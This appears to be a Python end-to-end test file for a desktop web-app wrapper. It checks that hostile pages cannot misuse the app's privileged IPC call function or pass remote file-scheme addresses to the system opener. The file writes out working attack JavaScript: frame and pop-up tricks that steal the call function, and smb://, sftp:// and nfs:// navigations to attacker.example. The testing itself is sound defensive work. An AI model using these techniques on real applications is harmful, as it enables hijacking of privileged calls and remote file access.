"""Attacks on the page calls and the system opener, with the real executable,
the local site and a hostile second origin (another host name for the same
server). Each attack row asserts that nothing was carried out: the stand-in
handlers of the desktop got no address, the notification daemon got nothing,
and each call the hostile page made was refused in the checker's words. The
control rows must keep working."""

import json
import time
import unittest
import urllib.parse

from zelk_e2e import (InstanceTest, Instance, NotificationDaemon, Recorder, TestSite, e2e_site_origin,
                      wait_until)

HTML = "text/html; charset=utf-8"
SITE = e2e_site_origin()
HOSTILE = SITE.replace("127.0.0.1", "localhost")


class FileSchemeRecorder(Recorder):
    # Handlers that would serve these as files on some desktops.
    SCHEMES = Recorder.SCHEMES + ("smb", "sftp", "nfs")


# Every page reports to the test by fetching /report?<json> on the site.
# `attempt` makes the calls under test with a call function, and reports how
# each one settled.
COMMON = """
var SITE = %s;
function report(what) {
  return fetch(SITE + '/report?' + encodeURIComponent(JSON.stringify(what)), {mode: 'no-cors'})
      .catch(function () {});
}
function attempt(call, row) {
  var calls = [['open_external_url', {url: 'https://example.com/' + row}],
               ['notify', {id: row, title: 'call ' + row, body: ''}]];
  var results = calls.map(function () { return 'pending'; });
  var left = calls.length;
  function settled(i, how) {
    results[i] = how;
    if (--left === 0) report({row: row, results: results});
  }
  calls.forEach(function (c, i) {
    try {
      call(c[0], c[1]).then(function () { settled(i, 'resolved'); }, function (e) { settled(i, String(e)); });
    } catch (e) {
      settled(i, 'threw ' + e);
    }
  });
  return report({row: row, fired: 1});
}""" % json.dumps(SITE)


def page(script, body=""):
    return (f"<!doctype html><meta charset='utf-8'><title>page</title><body>{body}"
            f"<script>{COMMON}\n{script}</script></body>")


REFUSED = ["Command open_external_url not allowed by ACL", "Command notify not allowed by ACL"]
CARRIED_OUT = ["resolved", "resolved"]

# A frame of the hostile origin in a site page opens a site address. While
# the new window still shows its first about:blank, which has the frame's
# origin, the frame takes that window's call function; it calls it once the
# window shows the site.
FRAME_KEEPS_NEW_WINDOW = {
    "/workspace": page("", f"<iframe src='{HOSTILE}/grab'></iframe>"),
    "/grab": page("""
      var w = window.open(SITE + '/target');
      var kept = w.__ZELK_IPC__;
      report({row: 'grab', kept: typeof kept});
      var t = setInterval(function () {
        try { void w.location.href; return; } catch (e) {}  // the site's now
        clearInterval(t);
        setTimeout(function () { attempt(kept, 'grab'); }, 500);
      }, 20);"""),
    "/target": page("report({row: 'grab', target: 1});"),
}

# A page of the hostile origin in the main window opens an about:blank pop-up
# and leaves its own call function there; then it takes the main window to
# the site, and the pop-up calls the function it was left.
FOREIGN_PAGE_LEAVES_ITS_FUNCTION = {
    "/workspace": page(f"location.assign({json.dumps(HOSTILE + '/leave')});"),
    "/leave": page("""
      var p = window.open('about:blank');
      // Once the pop-up has settled on its about:blank.
      setTimeout(function () {
        p.kept = window.__ZELK_IPC__;
        var s = p.document.createElement('script');
        s.textContent = %s + `
          var t = setInterval(function () {
            try { void opener.location.href; return; } catch (e) {}  // the site's now
            clearInterval(t);
            setTimeout(function () { attempt(kept, 'leave'); }, 500);
          }, 20);`;
        p.document.documentElement.appendChild(s);
        report({row: 'leave', kept: typeof p.kept}).then(function () {
          location.assign(SITE + '/landing');
        });
      }, 1000);""" % json.dumps(COMMON)),
    "/landing": page("report({row: 'leave', landing: 1});"),
}

# A page has addresses that desktops serve as files handed to the opener.
FILE_SCHEMES = {
    "/workspace": page("""
      var tries = ['smb://attacker.example/share', 'sftp://attacker.example/x', 'nfs://attacker.example/x'];
      (function next() {
        if (tries.length) { location.href = tries.shift(); setTimeout(next, 400); return; }
        report({row: 'files', done: 1});
      })();"""),
}

# Controls: the site's own main page and a pop-up of the site call as
# themselves.
SITE_CALLS = {
    "/workspace": page("""
      attempt(window.__ZELK_IPC__, 'main');
      window.open(SITE + '/own-popup');"""),
    "/own-popup": page("attempt(window.__ZELK_IPC__, 'popup');"),
}

# Control: a site page that comes back from the back-forward cache calls.
RESTORED_PAGE_CALLS = {
    "/workspace": page("""
      addEventListener('pageshow', function (e) {
        if (!e.persisted && !sessionStorage.getItem('left')) {
          sessionStorage.setItem('left', '1');
          report({row: 'restored', first: 1}).then(function () { location.assign(SITE + '/next'); });
          return;
        }
        report({row: 'restored', persisted: e.persisted}).then(function () {
          attempt(window.__ZELK_IPC__, 'restored');
        });
      });"""),
    "/next": page("setTimeout(function () { history.back(); }, 300);"),
}

# name, pages, {row: how its calls settle, or None}, addresses the opener
# must get (in any order), markers no opened address may hold.
ROWS = [
    ("a frame keeps the function of a new window's first page", FRAME_KEEPS_NEW_WINDOW,
     {"grab": REFUSED}, [], ["grab"]),
    # The function's document waits in the back-forward cache, where its
    # promises do not settle: only what was carried out can be seen.
    ("a foreign page leaves its function in its pop-up", FOREIGN_PAGE_LEAVES_ITS_FUNCTION,
     {"leave": None}, [], ["leave"]),
    ("a page hands addresses of file-like schemes to the opener", FILE_SCHEMES,
     {}, [], ["attacker.example"]),
    ("control: the site's main page and its pop-up call", SITE_CALLS,
     {"main": CARRIED_OUT, "popup": CARRIED_OUT}, ["https://example.com/main", "https://example.com/popup"], []),
    ("control: a page restored from the back-forward cache calls", RESTORED_PAGE_CALLS,
     {"restored": CARRIED_OUT}, ["https://example.com/restored"], []),
]


class CallAttacksTest(InstanceTest):
    def reports(self, site):
        return [json.loads(urllib.parse.unquote(p.split("?", 1)[1])) for _, p in list(site.requests)
                if p.startswith("/report?")]

    def results(self, site, row):
        return [r["results"] for r in self.reports(site) if r.get("row") == row and "results" in r]

    def test_attacks_carry_nothing_out_and_controls_still_work(self):
        daemon = NotificationDaemon(lambda call: call[1].startswith("call "))
        try:
            for name, pages, settled, opened, never in ROWS:
                with self.subTest(name):
                    self.run_row(daemon, pages, settled, opened, never)
        finally:
            daemon.stop()

    def run_row(self, daemon, pages, settled, opened, never):
        recorder = FileSchemeRecorder(self.home)
        routes = {"/manifest.webmanifest": (200, "application/manifest+json", b"{}"),
                  "/report": (204, "text/plain", b"")}
        routes.update({path: (200, HTML, text.encode()) for path, text in pages.items()})
        mark = daemon.mark()
        with TestSite(routes=routes) as site:
            self.instance = Instance(self.home, XDG_DATA_DIRS="/usr/share")
            try:
                for row in settled:
                    self.assertTrue(wait_until(lambda: [r for r in self.reports(site) if r == {"row": row, "fired": 1}]),
                                    "row %s never called: %r" % (row, self.reports(site)))
                if not settled:
                    self.assertTrue(wait_until(lambda: [r for r in self.reports(site) if r.get("done")]),
                                    self.reports(site))
                if opened:
                    wait_until(lambda: len(recorder.opened()) >= len(opened))
                # Whatever would still come, comes now.
                time.sleep(1.5)
                self.assertEqual([u for u in recorder.opened() if any(m in u for m in never)], [])
                self.assertEqual(sorted(u for u in recorder.opened() if not any(m in u for m in never)),
                                 sorted(opened))
                notified = sorted(c[1] for c in daemon.since(mark))
                expected_notes = sorted("call " + row for row, r in settled.items() if r == CARRIED_OUT)
                self.assertEqual(notified, expected_notes)
                for row, expected in settled.items():
                    if expected is None:
                        continue
                    self.assertTrue(wait_until(lambda: self.results(site, row)), "row %s: %r" % (row, self.reports(site)))
                    self.assertEqual(self.results(site, row), [expected], row)
                if "restored" in settled:
                    self.assertIn({"row": "restored", "persisted": True}, self.reports(site))
            finally:
                self.instance.stop()
                self.instance = None
                self.home.cleanup()
                self.home = type(self.home)()


if __name__ == "__main__":
    unittest.main()
